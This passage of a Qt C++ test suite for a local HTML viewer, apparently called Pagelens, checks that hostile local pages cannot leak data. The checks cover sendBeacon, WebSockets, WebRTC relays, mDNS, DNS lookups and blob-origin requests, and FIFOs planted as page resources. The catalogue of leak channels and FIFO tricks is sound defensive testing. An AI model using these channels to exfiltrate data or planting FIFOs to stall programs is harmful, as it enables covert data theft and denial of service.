        row(scenario, "sendBeacon reached the web", "/beacon", none);
        row(scenario, "a WebSocket reached the web", "/ws", none);
        row(scenario, "WebRTC relay over UDP", "relay over UDP", none);
        row(scenario, "a picture address reached the web", "/img", reachedOnline);
        row(scenario, "a form post reached the web", "/form", reachedOnline);
        row(scenario, "WebRTC relay over TCP", "relay over TCP", none);
        row(scenario, "WebRTC peer connection", "webrtc", none);
        row(scenario, "WebRTC peer connection of a frame made by script", "webrtcFrame", none);
        row(scenario, "a multicast group joined (mDNS)", "multicast joins", none);
        row(scenario, "a socket on the mDNS port", "mDNS port", none);
        row(scenario, "a remote picture shows", "remotePic", online ? QStringLiteral("read:shown") : none);
        row(scenario, "the program's network calls", "network calls", online ? QStringLiteral("some") : none);
        // Online the remote picture's host is looked up: the observer sees look-ups.
        row(scenario, "name lookups (DNS) sent", "name lookups", online ? QStringLiteral("sent") : none);
        row(scenario, "preconnect and DNS prefetch hints looked up", "hinted lookups", none);
        // What the page still does with its own files.
        row(scenario, "frame of its own folder, contentDocument", "frameIn", QStringLiteral("read:inner"));
        row(scenario, "XMLHttpRequest of its own folder", "xhrIn", QStringLiteral("read:inside"));
        row(scenario, "XMLHttpRequest of a range of its own file", "rangeIn", QStringLiteral("read:206 world!"));
        row(scenario, "fetch of its own folder", "fetchIn", QStringLiteral("read:inside"));
        row(scenario, "JSON import of its own folder", "jsonIn", QStringLiteral("read:inside"));
        row(scenario, "localStorage", "storage", QStringLiteral("read:kept"));
        row(scenario, "own picture beside it", "ownPic", QStringLiteral("read:4"));
        row(scenario, "picture in ../_static", "staticPic", QStringLiteral("read:4"));
        row(scenario, "style sheet in ../_static", "staticStyle", QStringLiteral("read:applied"));
        row(scenario, "script in ../_static", "staticScript", QStringLiteral("read:ran"));
        row(scenario, "font in ../_static", "staticFont", QStringLiteral("read:loaded"));
        row(scenario, "SVG sprite in ../_static", "staticSprite", QStringLiteral("read:10"));
        row(scenario, "the program ended", "exit", QString());
    }
    // A blob: main frame has its maker's origin and rules.
    const QString blob = QStringLiteral("blob");
    row(blob, "XMLHttpRequest of a file outside", "blobOut", none);
    row(blob, "XMLHttpRequest of a file: address outside", "blobAbs", none);
    row(blob, "fetch of the web", "blobFetchRemote", none);
    row(blob, "XMLHttpRequest of the web", "blobXhrRemote", none);
    row(blob, "fetch reached the web", "/blobfetch", none);
    row(blob, "XMLHttpRequest reached the web", "/blobxhr", none);
    row(blob, "XMLHttpRequest of its maker's folder", "blobIn", QStringLiteral("read:inside"));
    row(blob, "the program ended", "exit", QString());
}

void THostileSiteTest::channels()
{
    QFETCH(QString, scenario);
    QFETCH(QString, key);
    QFETCH(QString, expected);
    const TResults &results = resultsOf(scenario);
    QVERIFY2(
        !results.isEmpty() && !results.contains(QStringLiteral("caption")),
        qPrintable(QStringLiteral("the page did not report; caption: ") + results.value(QStringLiteral("caption"))));
    QCOMPARE(results.value(key), expected);
}

void THostileSiteTest::fifoFrameLetsTheProgramEnd()
{
    // tar keeps FIFOs; a page that frames or embeds one still shows, and the
    // program still ends.
    const QString folder = root(QStringLiteral("fifo"));
    QVERIFY(QDir().mkpath(folder));
    QCOMPARE(::mkfifo(QFile::encodeName(folder + QStringLiteral("/pipe")).constData(), 0600), 0);
    QVERIFY(writeFile(folder + QStringLiteral("/page.htm"),
                      "<html><head><title>fifo</title><link rel=\"stylesheet\" href=\"pipe\">"
                      "<script src=\"pipe\"></script></head><body><iframe src=\"pipe\"></iframe>"
                      "<object data=\"pipe\"></object><img src=\"pipe\"><script>"
                      "window.onload = function () { document.title = 'loaded'; };</script></body></html>"));
    TPagelensRun program;
    QVERIFY(program.writeSettings("[Common]\nCloseOnEscape=1\n"));
    QVERIFY(program.start({folder + QStringLiteral("/page.htm")}));
    QVERIFY2(program.waitCaption(QStringLiteral("loaded - Pagelens")), qPrintable(program.caption()));
    QVERIFY(program.close());
    QVERIFY(program.exitedCleanly());
}

void THostileSiteTest::shownFileBecomesFifo()
{
    const QString folder = root(QStringLiteral("replaced"));
    QVERIFY(writeFile(folder + QStringLiteral("/first.htm"),
                      linkPage(QStringLiteral("first"), QStringLiteral("shown.htm"))));
    QVERIFY(writeFile(folder + QStringLiteral("/shown.htm"), titledPage(QStringLiteral("shown"))));
    TPagelensRun program;
    QVERIFY(program.writeSettings("[Common]\nCloseOnEscape=1\n"));
    QVERIFY(program.start({folder + QStringLiteral("/first.htm")}));
    QVERIFY2(program.waitCaption(QStringLiteral("first - Pagelens")), qPrintable(program.caption()));
    program.click(450, 320);
    QVERIFY2(program.waitCaption(QStringLiteral("shown - Pagelens")), qPrintable(program.caption()));

    const QByteArray shown = QFile::encodeName(folder + QStringLiteral("/shown.htm"));
    QVERIFY(QFile::remove(folder + QStringLiteral("/shown.htm")));
    QCOMPARE(::mkfifo(shown.constData(), 0600), 0);
    program.key(QStringLiteral("F5"));
    QVERIFY2(program.waitCaption(QRegularExpression(QStringLiteral("^(?!shown - )"))), qPrintable(program.caption()));
    program.key(QStringLiteral("alt+Left"));
    QVERIFY2(program.waitCaption(QStringLiteral("first - Pagelens")), qPrintable(program.caption()));
    program.key(QStringLiteral("alt+Right"));
    QVERIFY2(program.waitCaption(QRegularExpression(QStringLiteral("^(?!first - )"))), qPrintable(program.caption()));
    QVERIFY(program.close());
    QVERIFY(program.exitedCleanly());
}

QTEST_MAIN(THostileSiteTest)
#include "tst_HostileSite.moc"
